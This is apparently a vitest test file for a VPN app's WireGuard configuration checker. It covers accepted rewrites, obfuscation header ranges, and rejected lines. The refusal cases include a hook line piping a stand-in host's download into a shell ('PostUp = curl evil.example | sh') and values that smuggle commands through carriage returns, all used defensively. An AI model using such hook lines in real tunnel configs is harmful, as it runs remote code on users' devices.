import { describe, expect, it } from 'vitest';
import { configText } from '../../../dev-backend/wireguard';
import { addExcludedApplications, addObfuscationLines, applySecuritySettings } from '../../vpn/tunnelConfig';
import { checkTunnelConfig } from './wireguard';

/**
 * Thirty-two equal bytes in base64, which gives the 44 characters the checker wants. Different
 * fill values give distinct keys.
 */
const key = (fill: number) => btoa(String.fromCharCode(...new Uint8Array(32).fill(fill)));

// The stand-in's text, rewritten as a connect does, must be one the simulated tunnel brings up.
describe('the tunnel check against what the app hands over', () => {
  it.each([
    ['standard', {}],
    ['streaming', { Jc: 4, Jmin: 40, H1: 12345 }],
  ] as const)('accepts the stand-in text after the %s rewrite, reading its split-tunnel and obfuscation lines', (mode, obfs) => {
    const backend = configText({ address: '10.8.0.7/32', dns: '1.1.1.1', serverPublicKey: key(9), endpoint: '203.0.113.5:51820' }) + ', status: active';
    const rewritten = applySecuritySettings(backend, key(1), mode, { ad_blocker_enabled: true });
    const text = addExcludedApplications(addObfuscationLines(rewritten, obfs).text, ['com.android.chrome', 'tv.netstream.player']);
    const check = checkTunnelConfig(text);
    expect(check).toMatchObject({ ok: true });
    if (!check.ok) return;
    expect(check.settings.excludedApplications).toEqual(['com.android.chrome', 'tv.netstream.player']);
    expect(check.settings.obfuscation).toEqual(Object.fromEntries(Object.entries(obfs).map(([k, v]) => [k, String(v)])));
    expect(check.settings.peers[0]).toMatchObject({ endpoint: '203.0.113.5:51820', persistentKeepalive: 25 });
  });

  it('accepts a backend text with a lower-case interface header, which the rewrite doubles', () => {
    // This text has no PrivateKey, so the one the rewrite adds is the single key the checker
    // allows. A repeated interface header is harmless because it merely re-enters the same
    // section.
    const backend = `[interface]\nAddress = 10.8.0.7/32\n[Peer]\nPublicKey = ${key(9)}\nEndpoint = vpn.example.net:443\nAllowedIPs = 0.0.0.0/0`;
    expect(checkTunnelConfig(applySecuritySettings(backend, key(1), 'gaming', {}))).toMatchObject({ ok: true });
  });
});

// Newer versions of the obfuscation layer take a magic header as a range; no other key does.
describe('magic headers written as a range, in the rewrite and in the tunnel', () => {
  const rewritten = applySecuritySettings(`[Interface]\nAddress = 10.8.0.7/32\n[Peer]\nPublicKey = ${key(9)}\nEndpoint = 203.0.113.5:51820`, key(1), 'standard', {});
  it.each([
    ['a range', 'H1', '100-200', true],
    ['a range of one value', 'H4', '7-7', true],
    ['the whole 32-bit range', 'H2', '0-4294967295', true],
    ['a single number, as before', 'H3', '12345', true],
    ['a reversed range', 'H1', '200-100', false],
    ['an upper end beyond 32 bits', 'H2', '5-4294967296', false],
    ['a lower end beyond 32 bits', 'H3', '4294967296-4294967297', false],
    ['a range with blanks in it', 'H1', '100 - 200', false],
    ['an open range', 'H4', '100-', false],
    ['three ends', 'H1', '1-2-3', false],
    ['a range of junk packets', 'Jc', '3-5', false],
    ['a range of junk sizes', 'Jmin', '40-50', false],
    ['a range of paddings', 'S1', '10-20', false],
  ] as Array<[string, string, string, boolean]>)('%s (%s = %s)', (_name, name, value, accepted) => {
    const { text, dropped } = addObfuscationLines(rewritten, { [name]: value });
    expect(dropped).toEqual(accepted ? [] : [name]);
    const line = `${name} = ${value}`;
    expect(text.split('\n').includes(line)).toBe(accepted);
    const check = checkTunnelConfig(rewritten.replace('[Interface]', `[Interface]\n${line}`));
    expect(check.ok).toBe(accepted);
    if (check.ok) expect(check.settings.obfuscation).toEqual({ [name]: value });
  });
});

describe('the tunnel check refuses what the phone tunnel would', () => {
  // The insertion cases depend on what is here: the PrivateKey makes an added one a duplicate, and
  // IncludedApplications makes an added ExcludedApplications a conflict. The [Peer] section must
  // stay last, because peer lines are appended at the end.
  const good = [
    '[Interface]',
    `PrivateKey = ${key(1)}`,
    'Address = 10.8.0.7/32, fd00::7/128',
    'DNS = 1.1.1.1, 2606:4700:4700::1111, corp.example',
    'MTU = 1280',
    'ListenPort = 51820',
    'FwMark = 0x1f',
    'IncludedApplications = com.android.chrome',
    'Jc = 4',
    'I1 = <b 0xf6ab3267fa><c><t><r 10>',
    '',
    '[Peer]',
    `PublicKey = ${key(9)}`,
    `PresharedKey = ${key(3)}`,
    'AllowedIPs = 0.0.0.0/0, ::/0',
    'Endpoint = [2001:db8::1]:51820',
    'PersistentKeepalive = off',
  ];
  const withLine = (line: string, section: 'interface' | 'peer' = 'interface') => {
    const lines = [...good];
    // Index 2 falls just after PrivateKey, inside [Interface]; the end of the array falls inside
    // [Peer].
    lines.splice(section === 'interface' ? 2 : lines.length, 0, line);
    return lines.join('\n');
  };

  it('accepts every key the phone tunnel reads, in any letter case, with comments, tabs and carriage returns', () => {
    // Only the Jc line is respelled, and it must still be reported under the name "Jc".
    const text = good.map((l) => (l.startsWith('Jc') ? 'jC\t=\t4   # junk packets' : l)).join('\r\n');
    const check = checkTunnelConfig(text);
    expect(check).toMatchObject({ ok: true });
    if (check.ok) expect(check.settings).toMatchObject({ includedApplications: ['com.android.chrome'], obfuscation: { Jc: '4', I1: '<b 0xf6ab3267fa><c><t><r 10>' } });
  });

  // Each row gives a name, the inserted line, a fragment of the expected reason and, for peer
  // lines, the section. The form feed and bare carriage return rows differ on purpose: a form feed
  // does not end a line, so the control character itself is refused, whereas a carriage return
  // does, so PostUp is read as a line of its own.
  it.each([
    ['a hook command', 'PostUp = curl evil.example | sh', '"PostUp" is not supported'],
    ['a routing table', 'Table = off', '"Table" is not supported'],
    ['a saved configuration', 'SaveConfig = true', '"SaveConfig" is not supported'],
    ['a key nobody knows', 'Foo = 1', 'unknown interface key "Foo"'],
    ['a key that only resembles an obfuscation key', 'J = 1', 'unknown interface key "J"'],
    ['an obfuscation number that is not one', 'H1 = ten', 'H1 has no valid value'],
    ['an empty obfuscation text', 'I2 =', 'I2 has no valid value'],
    ['a listen port that is not one', 'ListenPort = 70000', 'ListenPort must be a port number'],
    ['a firewall mark that is not one', 'FwMark = mark', 'FwMark must be a number'],
    ['a DNS entry that is not an address', 'DNS = 1.1.1.1, 1.1.1.1 rm', 'DNS must be a list'],
    ['a package list with a stray name', 'ExcludedApplications = com.a,com b', 'package names'],
    ['both app lists', 'ExcludedApplications = com.a', 'both ExcludedApplications and IncludedApplications'],
    ['a second private key', `PrivateKey = ${key(2)}`, 'more than one PrivateKey'],
    ['a line with a form feed', 'Jmin = 40\fPostUp = x', 'control character'],
    ['a value that a bare carriage return splits', 'Jmin = 40\rPostUp = x', '"PostUp" is not supported'],
    ['a peer key in the wrong section', 'Jc = 4', 'unknown peer key "Jc"', 'peer'],
    ['a preshared key that is not a key', 'PresharedKey = secret', 'PresharedKey must be 32 bytes', 'peer'],
    // Only "#" starts a comment in WireGuard's format (`wg setconf` refuses both of these).
    ['a line behind a semicolon', '; PostUp = curl evil.example | sh', 'unknown interface key "; PostUp"'],
    ['a value with a semicolon note', 'Jc = 4 ; junk', 'Jc has no valid value'],
  ] as Array<[string, string, string, ('interface' | 'peer')?]>)('refuses %s with its reason', (_name, line, reason, section) => {
    const check = checkTunnelConfig(withLine(line, section));
    expect(check.ok).toBe(false);
    if (!check.ok) {
      expect(check.reason).toContain(reason);
      // Every text here contains this private key, and the reason reaches the app through
      // `getError`, so it must not carry the key along.
      expect(check.reason).not.toContain(key(1));
    }
  });
});
